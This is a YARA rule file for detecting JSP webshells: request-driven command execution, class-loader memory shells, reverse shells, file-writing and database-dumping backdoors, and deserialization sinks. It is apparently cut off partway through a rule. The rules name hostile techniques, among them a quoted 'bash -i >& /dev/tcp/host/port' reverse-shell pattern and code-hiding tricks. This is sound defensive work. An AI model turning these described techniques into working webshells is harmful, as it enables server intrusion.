/*
 * JSP / JSPX webshell rules (also plain Java sources and class files dropped in web roots).
 *
 * Class-loader shells define a class from bytes sent by the client (usually AES or XOR
 * encrypted, base64 encoded) and hand it the page context; the rules describe that shape.
 * Black rules come first.
 */

// Executables, archives, class files and runtime images are never script text, whatever strings they hold.
private rule jsp_binary_file
{
    condition:
        uint32(0) == 0x464c457f or uint16(0) == 0x5a4d or uint32(0) == 0x04034b50 or uint16(0) == 0x8b1f or
        uint32be(0) == 0xcafebabe or uint32be(0) == 0xcafedada or uint32(0) == 0xfeedfacf
}

// request.getParameter( read: shared so that rules needing it add no string of their own
private rule jsp_request_param
{
    strings:
        $req = /request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
    condition:
        $req
}

private rule jsp_source
{
    strings:
        $tag = "<%"
        $jspx = /<jsp:(scriptlet|declaration|expression|directive)/ nocase
        $imp = /import\s{1,3}java\.(io|lang|util|net)\./
    condition:
        filesize < 8MB and not jsp_binary_file and (any of them or jsp_request_param)
}

private rule jsp_page
{
    strings:
        // scriptlet, declaration or XML-syntax page code: the page itself, not a Java library
        $s = /<%[^@=\-]/
        $x = /<jsp:(scriptlet|declaration)/ nocase
        // a Java source file that merely holds page text in its strings (a page has no package statement)
        $pkg = /(^|\n)package\s{1,3}[a-z][\w.]{0,80}\s{0,3};/
    condition:
        ($s or $x) and not $pkg
}

rule jsp_runtime_exec_request : jsp cmd
{
    meta:
        description = "JSP命令执行后门：执行请求参数中的命令"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "cmd"
        parttern = "Runtime.getRuntime().exec(request.getParameter(...))"
        decode = 0
    strings:
        $r1 = /getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec\s{0,3}\([^;]{0,160}request\s{0,3}\.\s{0,3}getParameter/
        $r2 = /new\s{1,3}ProcessBuilder\s{0,3}\([^;]{0,160}request\s{0,3}\.\s{0,3}getParameter/
        $exec = /getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec\s{0,3}\(|new\s{1,3}ProcessBuilder\s{0,3}\(|ProcessImpl|UNIXProcess|forkAndExec/
        // the runtime kept in a variable, then .exec(cmd) on a command variable
        $rt = /\bRuntime\s{1,3}\w{1,20}\s{0,3}=\s{0,3}Runtime\s{0,3}\.\s{0,3}getRuntime\s{0,3}\(\s{0,3}\)/
        $rtexec = /\b\w{1,20}\s{0,3}\.\s{0,3}exec\s{0,3}\(\s{0,3}(cmd|command|\w{1,10}Cmd|\w{1,10}Command|["'](cmd(\.exe)?|\/bin\/(ba)?sh|bash|sh)["'])\s{0,3}[\),]/
        // request input: a process's own getInputStream() (its output) is not
        $param = /\.\s{0,3}(getParameter|getParameterValues|getParameterMap|getHeader|getQueryString)\s{0,3}\(|request\s{0,3}\.\s{0,3}(getInputStream|getReader)\s{0,3}\(/
        $out = /getInputStream\s{0,3}\(\s{0,3}\)|getErrorStream\s{0,3}\(\s{0,3}\)/
        $cmd = /('cmd|"cmd)(\.exe)?["']|('\/bin\/|"\/bin\/)(ba)?sh["']|'\/c'|"\/c"|'-c'|"-c"/
        $cmdparam = /getParameter\s{0,3}\(\s{0,3}["'](cmd|command|exec|shell)["']\s{0,3}\)/
        // the command is (or ends in) a variable, not a fixed command line such as a status page's "df -h"
        // the process started on a variable (a command array must end in one): not a fixed command array
        $argvar = /(getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec|new\s{1,3}ProcessBuilder)\s{0,3}\(\s{0,12}(new\s{1,3}String\s{0,3}\[\s{0,3}\]\s{0,3}\{[^}\r\n]{0,80},\s{0,3}[A-Za-z_]\w{0,30}\s{0,3}(\[\s{0,3}\d\s{0,3}\]\s{0,3})?\}|["'][^"'\r\n]{0,60}["']\s{0,3}\+\s{0,3}[A-Za-z_]\w{0,30}\s{0,3}[,)]|[A-Za-z_]\w{0,30}\s{0,3}[,)])/
        // fixed arguments first and the command last: new ProcessBuilder("/bin/sh", "-c", cmd)
        $argtail = /(getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec|new\s{1,3}ProcessBuilder)\s{0,3}\(\s{0,3}(["'][^"'\r\n]{0,30}["']\s{0,3},\s{0,3}){1,3}[A-Za-z_]\w{0,30}\s{0,3}\)/
        // ProcessBuilder's command list set after construction: pb.command("sh", "-c", line)
        $cmdlist = /[.]command\(\s{0,3}(["'][^"'\r\n]{0,30}["']\s{0,3},\s{0,3}){0,3}[A-Za-z_]\w{0,30}\s{0,3}[\),]/
        $execvar = /(getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec|new\s{1,3}ProcessBuilder)\s{0,3}\(\s{0,12}(new\s{1,3}String\s{0,3}\[\s{0,3}\]\s{0,3}\{\s{0,3}([^}\r\n]{0,80},\s{0,3})?[A-Za-z_]|["'][^"'\r\n]{0,60}["']\s{0,3}\+\s{0,3}[A-Za-z_]|[A-Za-z_]\w{0,30}\s{0,3}[,)+.\[]|[^;\r\n]{0,200},\s{0,3}[A-Za-z_]\w{0,30}\s{0,3}\))/
        // an expression-language block that starts a process from request parameters: ${...exec(param.x)}
        $el = /\$\{[^}\r\n]{0,120}(getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec|ProcessBuilder)\s{0,3}\([^}\r\n]{0,80}\b(param|paramValues|header)\s{0,3}[\.\[]/
        // the runtime reached through reflection: forName("java.lang.Runtime") ... getMethod("exec") ... invoke
        $rf = /forName\s{0,3}\(\s{0,3}["']java\.lang\.(Runtime|ProcessBuilder|ProcessImpl|UNIXProcess)["']/
        $rm = /getMethod\s{0,3}\(\s{0,3}["'](exec|start|getRuntime)["']|getDeclaredMethod\s{0,3}\(\s{0,3}["'](exec|start|forkAndExec)["']/
        $inv = /\.invoke\s{0,3}\(/
    condition:
        (filesize < 8MB and not jsp_binary_file and $el) or
        // a small page starting a process on a variable while reading the request: output shown or not
        (jsp_source and jsp_page and filesize < 4KB and $exec and $param and ($argvar or $argtail or $cmdlist)) or
        (jsp_source and ($r1 or $r2 or (($exec or ($rt and $rtexec)) and $param and $out and ($execvar or $rtexec or $cmdlist or $argtail) and ($cmd or $cmdparam or filesize < 6KB)) or
        ($rf and $rm and $inv and $param)))
}

rule jsp_classloader_loader : jsp loader
{
    meta:
        description = "JSP内存加载后门：解密请求内容并定义类"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "loader"
        parttern = "defineClass(decrypt(request body)).newInstance()"
        decode = 0
    strings:
        $def = /defineClass\s{0,3}\(|ClassLoader\s{0,3}\.\s{0,3}class\s{0,3}\.\s{0,3}getDeclaredMethod\s{0,3}\(\s{0,3}["']defineClass|["']defineClass["']/
        $def2 = /new\s{1,3}(java\.net\.)?URLClassLoader\s{0,3}\(|MethodHandles\s{0,3}\.\s{0,3}lookup|Unsafe\s{0,3}\.\s{0,3}defineAnonymousClass|defineAnonymousClass/
        $in = /request\s{0,3}\.\s{0,3}(getReader|getInputStream|getParameter|getHeader)\s{0,3}\(/
        $dec1 = /Cipher\s{0,3}\.\s{0,3}getInstance|SecretKeySpec/
        $dec2 = /BASE64Decoder|Base64\s{0,3}\.\s{0,3}getDecoder|base64Decode|decodeBuffer|DatatypeConverter\s{0,3}\.\s{0,3}parseBase64Binary|Base64\.decode/
        $dec3 = /\^\s{0,3}\w{1,20}\s{0,3}\[\s{0,3}(\w{1,10}\s{0,3}\+\s{0,3}1\s{0,3}(&15|& 15)|\(\s{0,3}\w{1,10}\s{0,3}\+\s{0,3}1\s{0,3}\)\s{0,3}(&15|& 15)|\w{1,10}\s{0,3}%\s{0,3}\w{1,20}\.length)/
        $use = /\.newInstance\s{0,3}\(\s{0,3}\)|\.equals\s{0,3}\(\s{0,3}(pageContext|request|new\s{1,3}Object)/
        // classes fetched from an address given in the request
        $remote = /URLClassLoader\s{0,3}\([^;]{0,160}request\s{0,3}\.\s{0,3}(getParameter|getHeader)/
        // the runtime's byte-code library loader: a class name starting with $$BCEL$$ carries the class itself
        $bcel = /(\$\$BCEL\$\$|bcel\.internal\.util\.ClassLoader|bcel\.util\.ClassLoader)/
        $load = /\.loadClass\s{0,3}\(/
        $urlcl = /new\s{1,3}(java\.net\.)?URLClassLoader\s{0,3}\(/
        // the loader's address read from the request a line earlier: new URL(request.getParameter(..))
        $urlreq1 = "URL(request.getParameter("
        $urlreq2 = "URL(request.getHeader("
        // the XSLT runtime's compiled-template object given class bytes and asked for a transformer
        $tpl = /["']_bytecodes["']/
        $tpluse = /\.(newTransformer|getOutputProperties)\s{0,3}\(\s{0,3}\)|["'](newTransformer|getOutputProperties)["']/
    condition:
        jsp_source and ((($def or $def2) and $in and (1 of ($dec*)) and $use) or $remote or
        ($tpl and $tpluse and $in and filesize < 64KB) or
        (jsp_page and $bcel and $load and $in and filesize < 64KB) or
        // a page that builds a class loader on an address from the request and instantiates what it loads
        (jsp_page and $urlcl and ($urlreq1 or $urlreq2) and $load and $use and filesize < 64KB) or
        // a page (not a library's class loader) that defines classes while reading the request
        (jsp_page and $def and $in and $use and filesize < 64KB))
}

rule jsp_unicode_escaped_code : jsp encoder
{
    meta:
        description = "JSP加密后门：以Unicode转义隐藏Java代码"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "encoder"
        parttern = "\\u0053\\u0074\\u0072... (plain ASCII written as \\u escapes, which javac decodes)"
        decode = 0
    strings:
        // ASCII characters written as escapes: only done to hide code, text needs no escaping
        $u = /\\u00[2-7][0-9a-fA-F]/
        // javac accepts any number of u's after the backslash (\uuu0052): nothing but hiding uses more than one
        $uu = /(\\uu00|\\uuu00|\\uuuu00|\\uuuuu)[0-7][0-9a-fA-F]/
    condition:
        jsp_source and (#u >= 40 or (#uu >= 2 and jsp_page))
}

rule jsp_class_bytes_literal : jsp loader
{
    meta:
        description = "疑似JSP内存马：脚本中内嵌Java类字节码"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "loader"
        parttern = "String x = \"yv66vg...\""
        decode = 0
    strings:
        $cls = /String\s{1,3}\w{1,40}\s{0,3}=\s{0,3}"yv66vg[A-Za-z0-9+\/]{200}/
    condition:
        filesize < 8MB and not jsp_binary_file and $cls
}

rule jsp_script_engine_request : jsp oneliner
{
    meta:
        description = "JSP一句话后门：脚本引擎执行请求参数"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "oneliner"
        parttern = "ScriptEngineManager().eval(request.getParameter(...))"
        decode = 0
    strings:
        $se = /ScriptEngineManager|ScriptEngineFactory|getEngineByName|getEngineByExtension|jdk\.jshell\.JShell|JShell\s{0,3}\.\s{0,3}(builder|create)|bsh\.Interpreter|new\s{1,3}Interpreter\s{0,3}\(|GroovyShell|GroovyClassLoader|groovy\.util\.Eval|PythonInterpreter|org\.mozilla\.javascript\.|Context\.enter\s{0,3}\(\s{0,3}\)/
        $ev = /\.eval\s{0,3}\([^;]{0,120}request\s{0,3}\.\s{0,3}getParameter/
        $evr = /\.(evaluateString|evaluateReader|compileString)\s{0,3}\([^;]{0,120}request\s{0,3}\.\s{0,3}getParameter/
        $ev2 = /\.(eval|exec|source)\s{0,3}\(\s{0,3}\w{1,30}\s{0,3}\)/
        // the engine run on an expression (a decoded or concatenated text), not on a fixed script literal
        $ev3 = /\.(eval|evaluate|parseClass)\s{0,3}\(\s{0,3}(new\s{1,3}String\s{0,3}\(|[a-z_]\w{0,30}\s{0,3}[,)(.+])/
        // Groovy's static evaluator: Eval.me(text), Eval.x(value, text)
        $gev = /\bEval\s{0,3}\.\s{0,3}(me|x|xy|xyz)\s{0,3}\(\s{0,3}(new\s{1,3}String\s{0,3}\(|[a-z_]\w{0,30}\s{0,3}[,)(.+]|request\s{0,3}\.)/
        // expression and script libraries that pages only embed to run text: MVEL, JEXL, JRuby
        // (plain names, so that the atoms are these rare names)
        $lib1 = "org.mvel2"
        $lib2 = "MVEL.eval("
        $lib3 = "MVEL.executeExpression("
        $lib4 = "commons.jexl"
        $lib5 = "JexlBuilder"
        $lib6 = "jruby.embed"
        $el = /ELProcessor|ExpressionFactory|\.createValueExpression|SpelExpressionParser|OgnlContext|Ognl\.getValue|new\s{1,3}(java\.beans\.)?(Expression|Statement)\s{0,3}\(\s{0,3}Runtime/
        // any request input: parameters, headers, cookies, the body
        $req = /request\s{0,3}\.\s{0,3}(getParameter|getParameterValues|getParameterMap|getHeader|getInputStream|getReader|getQueryString|getCookies)\s{0,3}\(/
        // a request value turned into a number is no code: a page whose every read is parsed so runs a script of its own
        $num1 = "parseInt(request.getParameter("
        $num2 = "parseLong(request.getParameter("
        $num3 = "parseDouble(request.getParameter("
        $num4 = "parseFloat(request.getParameter("
        $num5 = "Integer.valueOf(request.getParameter("
        $num7 = "Long.valueOf(request.getParameter("
        $num8 = "Double.valueOf(request.getParameter("
        $num6 = "BigDecimal(request.getParameter("
    condition:
        jsp_source and (($se and ($ev or $evr)) or ($se and $ev2 and $req and #req > #num1 + #num2 + #num3 + #num4 + #num5 + #num6 + #num7 + #num8) or
        ($el and $req and filesize < 8KB) or
        (jsp_page and $se and ($ev3 or $gev) and $req and #req > #num1 + #num2 + #num3 + #num4 + #num5 + #num6 + #num7 + #num8 and filesize < 16KB) or
        (jsp_page and (1 of ($lib*)) and $req and #req > #num1 + #num2 + #num3 + #num4 + #num5 + #num6 + #num7 + #num8 and filesize < 16KB))
}

rule jsp_upload_write : jsp upload
{
    meta:
        description = "JSP写文件后门：把请求内容写入文件"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "upload"
        parttern = "new FileOutputStream(request.getParameter(...)).write(request...)"
        decode = 0
    strings:
        $w1 = /new\s{1,3}(java\.io\.)?(FileOutputStream|FileWriter|RandomAccessFile|PrintWriter)\s{0,3}\(\s{0,3}(new\s{1,3}(java\.io\.)?File\s{0,3}\(\s{0,3})?(application\s{0,3}\.\s{0,3}getRealPath\s{0,3}\(\s{0,3})?request\s{0,3}\.\s{0,3}getParameter/
        $w2 = /\.write\s{0,3}\(\s{0,3}(new\s{1,3}String\s{0,3}\(\s{0,3})?request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        $w3 = /getRealPath\s{0,3}\([^;]{0,60}request\s{0,3}\.\s{0,3}getParameter/
    condition:
        jsp_source and (($w1 and ($w2 or $w3 or filesize < 4KB)) or ($w2 and $w3))
}

rule jsp_small_writer : jsp upload
{
    meta:
        description = "JSP写文件后门：小页面把请求内容写入文件"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "upload"
        parttern = "tiny page: getParameter -> FileOutputStream/FileWriter .write"
        decode = 0
    strings:
        $p = /getParameter\s{0,3}\(/
        $o = /new\s{1,3}(java\.io\.)?(FileOutputStream|FileWriter|RandomAccessFile|PrintWriter\s{0,3}\(\s{0,3}new\s{1,3}(java\.io\.)?File)\s{0,3}\(/
        $w = /\.(write|print|println)\s{0,3}\(/
        $url = /new\s{1,3}(java\.net\.)?URL\s{0,3}\(\s{0,3}(request\s{0,3}\.\s{0,3}getParameter|\w{1,20}\s{0,3}\))/
        $o2 = /new\s{1,3}(java\.io\.)?File\s{0,3}\(\s{0,3}(request\s{0,3}\.\s{0,3}getParameter\s{0,3}\([^)]{1,30}\)|\w{1,30})\s{0,3}\)/
        $o3 = /new\s{1,3}(java\.io\.)?(PrintWriter|PrintStream|FileOutputStream|FileWriter)\s{0,3}\(\s{0,3}\w{1,30}\s{0,3}\)/
        // an uploaded part stored under the name the request gives: part.write(request.getParameter(..))
        $part = /getPart\s{0,3}\(/
        $pw = /\.write\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        // ... or under the client's own file name in the web root: getRealPath("/") + part.getSubmittedFileName()
        $pwroot = /getRealPath\s{0,3}\(\s{0,3}"\/?"\s{0,3}\)\s{0,3}\+\s{0,3}[a-z_]\w{0,30}\s{0,3}\.\s{0,3}getSubmittedFileName\s{0,3}\(/
        // NIO writes to a path that is a variable or the request value itself, not one resolved under a folder
        $nio = /Files\s{0,3}\.\s{0,3}(write|writeString|newOutputStream|newBufferedWriter)\s{0,3}\(\s{0,3}(java\.nio\.file\.)?(Paths\s{0,3}\.\s{0,3}get|Path\s{0,3}\.\s{0,3}of)\s{0,3}\(\s{0,3}(request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(|[a-z_]\w{0,30}\s{0,3}\))/
    condition:
        jsp_source and filesize < 6KB and $p and (($o and ($w or $url)) or ($o2 and $o3 and $w) or ($part and ($pw or $pwroot)) or (jsp_page and $nio))
}

rule jsp_embedded_class_bytes : jsp loader
{
    meta:
        description = "JSP内存加载后门：页面内嵌Java类字节码"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "loader"
        parttern = "base64 of a class file (yv66vg...) + defineClass/loadClass"
        decode = 0
    strings:
        $cls = /["']yv66vg[A-Za-z0-9+\/]{40}/
        $gz = /["']H4sI[A-Za-z0-9+\/]{40}/
        $def = /defineClass|loadClass|ClassLoader|newInstance|getDeclaredMethod|Unsafe/
    condition:
        filesize < 8MB and not jsp_binary_file and ($cls or $gz) and $def
}

rule jsp_reverse_shell : jsp backconnect
{
    meta:
        description = "JSP反弹Shell"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "backconnect"
        parttern = "Socket + exec(cmd.exe or /bin/sh) + stream pumping"
        decode = 0
    strings:
        $sock = /new\s{1,3}(java\.net\.)?Socket\s{0,3}\(/
        $exec = /getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec\s{0,3}\(|new\s{1,3}ProcessBuilder\s{0,3}\(|\w{1,20}\.exec\s{0,3}\(\s{0,3}["'](cmd(\.exe)?|\/bin\/(ba)?sh)["']/
        $sh = /cmd\.exe|\/bin\/(ba)?sh/
        $pipe = /getOutputStream\s{0,3}\(\s{0,3}\)/
        $thread = /extends\s{1,3}Thread|implements\s{1,3}Runnable/
        $host = /new\s{1,3}(java\.net\.)?Socket\s{0,3}\(\s{0,3}\w{1,30}\s{0,3},/
    condition:
        jsp_source and $sock and $exec and $pipe and ($sh or ($thread and $host))
}

rule jsp_hidden_class_name : jsp cmd
{
    meta:
        description = "JSP后门：以字节数组隐藏类名或方法名"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "cmd"
        parttern = "new String(new byte[]{106,97,118,97,...}) for java.lang.Runtime / exec"
        decode = 0
    strings:
        $java = /new\s{1,3}byte\s{0,3}\[\s{0,3}\]\s{0,3}\{\s{0,3}106\s{0,3},\s{0,3}97\s{0,3},\s{0,3}118\s{0,3},\s{0,3}97/
        $exec = /new\s{1,3}byte\s{0,3}\[\s{0,3}\]\s{0,3}\{\s{0,3}101\s{0,3},\s{0,3}120\s{0,3},\s{0,3}101\s{0,3},\s{0,3}99/
        $b64 = /["']amF2YS5sYW5nL|["']ZXhlYw|["']c3RhcnQ|["']Z2V0UnVudGltZQ/
        $refl = /forName\s{0,3}\(|getMethod\s{0,3}\(|getDeclaredMethod\s{0,3}\(/
    condition:
        jsp_source and ($java or $exec or $b64) and $refl
}

rule jsp_runtime_bash_tcp : jsp backconnect
{
    meta:
        description = "JSP反弹Shell：执行bash连接远程端口"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "backconnect"
        parttern = "exec(\"bash -i >& /dev/tcp/host/port 0>&1\")"
        decode = 0
    strings:
        $tcp = /\/dev\/(tcp|udp)\/[0-9a-z.\-]{1,60}\/[0-9]{1,5}/
        $exec = /\.exec\s{0,3}\(|ProcessBuilder/
    condition:
        jsp_source and $tcp and $exec
}

rule jsp_logger_writer : jsp upload
{
    meta:
        description = "JSP写文件后门：借日志组件把请求内容写入网站目录"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "upload"
        parttern = "new FileHandler(getRealPath(...) + request.getParameter(...))"
        decode = 0
    strings:
        $fh = /new\s{1,3}(java\.util\.logging\.)?FileHandler\s{0,3}\([^;]{0,100}getParameter/
    condition:
        jsp_source and $fh
}

rule jsp_runtime_component_injection : jsp memshell
{
    meta:
        description = "JSP内存马：在运行中的容器里注册新的组件"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "memshell"
        parttern = "ServerContainer.addEndpoint(ServerEndpointConfig...) / StandardContext filter or servlet added / JspServletWrapper swapped, from a page"
        decode = 0
    strings:
        $ws1 = /ServerEndpointConfig\s{0,3}\.\s{0,3}Builder\s{0,3}\.\s{0,3}create\s{0,3}\(/
        $ws2 = /\.addEndpoint\s{0,3}\(/
        $ctx = /StandardContext/
        $add = /\.(addFilterDef|addFilterMap(Before)?|addServletMapping(Decoded)?|addApplicationEventListener)\s{0,3}\(/
        $jw1 = /JspServletWrapper/
        $jw2 = /JspRuntimeContext/
        $jw3 = /\.(addWrapper|removeWrapper|getWrapper)\s{0,3}\(/
        // a valve put into the running pipeline, a servlet wrapper added as a child, a controller mapped
        $valve = /getPipeline\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}addValve\s{0,3}\(|\.addValve\s{0,3}\(\s{0,3}new\b/
        $wrap1 = /\.createWrapper\s{0,3}\(\s{0,3}\)/
        $wrap2 = /\.addChild\s{0,3}\(/
        $mvc = /\.registerMapping\s{0,3}\(/
        $mvc2 = /RequestMappingInfo|RequestMappingHandlerMapping/
        // Spring MVC's private interceptor list opened by reflection: a page adding an interceptor at run time
        $mvc3 = "adaptedInterceptors"
    condition:
        // a page, not the Java sources of an application that embeds the container
        jsp_source and jsp_page and filesize < 256KB and (($ws1 and $ws2) or ($ctx and $add) or ($jw1 and $jw2 and $jw3) or
        $valve or ($wrap1 and $wrap2) or ($mvc and $mvc2) or $mvc3)
}

rule jsp_filemanager_structure : jsp fullshell
{
    meta:
        description = "JSP大马：文件管理与命令执行界面"
        handle = 1
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "fullshell"
        parttern = "file manager + command runner + database in one page"
        decode = 0
    strings:
        $req = /request\s{0,3}\.\s{0,3}getParameter\s{0,3}\(/
        $a1 = /getRuntime\s{0,3}\(\s{0,3}\)\s{0,3}\.\s{0,3}exec\s{0,3}\(|new\s{1,3}ProcessBuilder/
        $a2 = /\.listFiles\s{0,3}\(|\.listRoots\s{0,3}\(/
        $a3 = /\.delete\s{0,3}\(\s{0,3}\)/
        $a4 = /new\s{1,3}(java\.io\.)?FileOutputStream\s{0,3}\(/
        $a5 = /DriverManager\s{0,3}\.\s{0,3}getConnection|Class\s{0,3}\.\s{0,3}forName\s{0,3}\(\s{0,3}["'](com\.mysql|oracle\.jdbc|com\.microsoft\.sqlserver|org\.postgresql|sun\.jdbc)/
        $a6 = /\.renameTo\s{0,3}\(|\.setLastModified\s{0,3}\(/
        $a7 = /new\s{1,3}(java\.net\.)?Socket\s{0,3}\(|ServerSocket/
        $a8 = /System\s{0,3}\.\s{0,3}getProperty\s{0,3}\(\s{0,3}["']os\.name/
        $a9 = /ZipOutputStream|ZipEntry/
        $a10 = /\.mkdir(s)?\s{0,3}\(\s{0,3}\)/
    condition:
        jsp_source and $req and 6 of ($a*)
}

rule jsp_request_path_browser : jsp filemanager
{
    meta:
        description = "疑似JSP文件浏览或上传后门：按请求参数读写任意路径"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "filemanager"
        parttern = "small page: new File(request.getParameter(...)).listFiles() / multipart body saved to a path / new File(dir).listFiles() and new File(f).delete() on request values"
        decode = 0
    strings:
        $f = /new\s{1,3}(java\.io\.)?File\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getParameter/
        $l = /\.listFiles\s{0,3}\(|\.list\s{0,3}\(\s{0,3}\)/
        $mp = /multipart\/form-data/ nocase
        $o = /new\s{1,3}(java\.io\.)?FileOutputStream\s{0,3}\(/
        $in = /request\s{0,3}\.\s{0,3}getInputStream\s{0,3}\(/
        // a folder listed and a file deleted, both named by variables, in a tiny page that reads its parameters into variables
        $lv = /new\s{1,3}(java\.io\.)?File\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)\.list(Files)?\(/
        $dv = /new\s{1,3}(java\.io\.)?File\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)\.delete\(\)/
        $pv = /= ?request\.getParameter\(/
        // the same with the java.nio file API: a folder listed, a path deleted and one written, on request values
        $nl1 = "Files.list("
        $nl2 = "Files.walk("
        $nl3 = "Files.newDirectoryStream("
        $nd1 = "Files.delete("
        $nd2 = "Files.deleteIfExists("
        $nw1 = "Files.write("
        $nw2 = "Files.copy("
        $nw3 = "Files.newOutputStream("
        $nw4 = "Files.writeString("
        $np = /Paths\s{0,3}\.\s{0,3}get\s{0,3}\(\s{0,3}(request\s{0,3}\.\s{0,3}getParameter|[a-z_]\w{0,30}\s{0,3}[)=!?])/
    condition:
        jsp_source and filesize < 8KB and (($f and $l) or ($mp and $o and $in) or (jsp_page and $lv and $dv and #pv >= 2) or
        (jsp_page and 1 of ($nl*) and 1 of ($nd*) and 1 of ($nw*) and $np and #pv >= 2))
}

rule jsp_db_dump : jsp dbmanager
{
    meta:
        description = "疑似JSP数据库管理后门：按请求参数连接数据库执行查询"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "dbmanager"
        parttern = "DriverManager.getConnection + executeQuery in a small page driven by parameters"
        decode = 0
    strings:
        $c = /DriverManager\s{0,3}\.\s{0,3}getConnection\s{0,3}\(/
        $q = /\.(execute(Query|Update)?|prepareStatement)\s{0,3}\(\s{0,3}\w{1,30}\s{0,3}\)/
        $p = /getParameter\s{0,3}\(/
        $drv = /Class\s{0,3}\.\s{0,3}forName\s{0,3}\(\s{0,3}["'](com\.mysql|oracle\.jdbc|com\.microsoft|org\.postgresql|sun\.jdbc|net\.sourceforge\.jtds)/
        // the driver class named in a variable first: String driver = "oracle.jdbc.driver.OracleDriver"
        $drv2 = /=\s{0,3}["'](com\.mysql\.(cj\.)?jdbc\.Driver|oracle\.jdbc\.(driver\.)?OracleDriver|com\.microsoft\.sqlserver\.jdbc\.SQLServerDriver|org\.postgresql\.Driver|net\.sourceforge\.jtds\.jdbc\.Driver)["']\s{0,3};/
        $dump = /executeQuery\s{0,3}\(\s{0,3}["'](SHOW\s{1,3}CREATE\s{1,3}TABLE|SELECT\s{1,3}\*\s{1,3}FROM)\s{0,3}["']?\s{0,3}\+/ nocase
        // every table listed from the catalogue, then "select * from " + table for each
        $tables = /["'](select\s{1,3}table_name\s{1,3}from\s{1,3}(user_tab_comments|user_tables|all_tables|information_schema\.tables)|show\s{1,3}tables)\b/ nocase
        $all = /["']select\s{1,3}\*\s{1,3}from\s{1,3}["']\s{0,3}\+\s{0,3}\w{1,30}/ nocase
        // rows pulled in ranges given by the request and flushed out as they come (fetched with wget)
        $range = /\blimit\s{1,3}["']\s{0,3}\+\s{0,3}\w{1,30}\s{0,3}\+\s{0,3}["']\s{0,3},/ nocase
        $flush = /\bout\s{0,3}\.\s{0,3}flush\s{0,3}\(\s{0,3}\)/
    condition:
        jsp_source and filesize < 16KB and $c and
        (($q and $drv and ($p or filesize < 4KB)) or ($q and $drv2 and $p and $range and $flush) or $dump or
         ($tables and $all))
}

rule jsp_reflection_exec : jsp cmd
{
    meta:
        description = "疑似JSP后门：反射调用命令执行"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "cmd"
        parttern = "Class.forName(\"java.lang.Runtime\") / reflective exec"
        decode = 0
    strings:
        // the looser net behind jsp_runtime_exec_request's forName(..).getMethod("exec").invoke form:
        // the class and method names anywhere in a page that reflects and reads the request
        $r1 = /["']java\.lang\.Runtime["']|["']java\.lang\.ProcessBuilder["']|["']java\.lang\.ProcessImpl["']/
        $r2 = /["']getRuntime["']|["']exec["']|["']start["']/
        $r3 = /getMethod\s{0,3}\(|getDeclaredMethod\s{0,3}\(|\.invoke\s{0,3}\(/
        $req = /request\s{0,3}\.\s{0,3}(getParameter|getHeader|getInputStream|getReader)\s{0,3}\(/
    condition:
        jsp_source and $req and $r1 and $r2 and $r3
}

rule jsp_request_object_sink : jsp loader
{
    meta:
        description = "疑似JSP后门：反序列化请求内容或按请求查找JNDI对象"
        handle = 0
        lang = "jsp"
        author = "qz"
        date = "2026-12-15"
        tag = "loader"
        parttern = "new ObjectInputStream(request.getInputStream()).readObject() / new InitialContext().lookup(request.getParameter(..)) / new XStream().fromXML(body) / new Yaml().load(param)"
        decode = 0
    strings:
        $ois = /(ObjectInputStream|XMLDecoder)\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}getInputStream/
        $jndi = /\.lookup\s{0,3}\(\s{0,3}request\s{0,3}\.\s{0,3}(getParameter|getHeader)/
        // a naming context or RMI registry asked for a name held in a variable, in a small page reading the request
        $ctx = /new\s{1,3}(javax\.naming\.)?InitialContext\s{0,3}\(|(Naming|LocateRegistry)\s{0,3}\./
        $lookv = /\.lookup\s{0,3}\(\s{0,3}[a-z_]\w{0,30}\s{0,3}\)/
        // names resolved in the component's own environment context (java:comp/env) reach no remote server
        $env = /lookup\s{0,3}\(\s{0,3}"java:comp\/env"\s{0,3}\)/
        $hdr = /request\s{0,3}\.\s{0,3}getHeader\s{0,3}\(/
        // a parser that builds objects of any class named in its input (XStream, SnakeYAML, Hessian),
        // made by the page and given the request itself or a variable, not a file of the application
        $xs = /new\s{1,3}(com\.thoughtworks\.xstream\.)?XStream\s{0,3}\(/
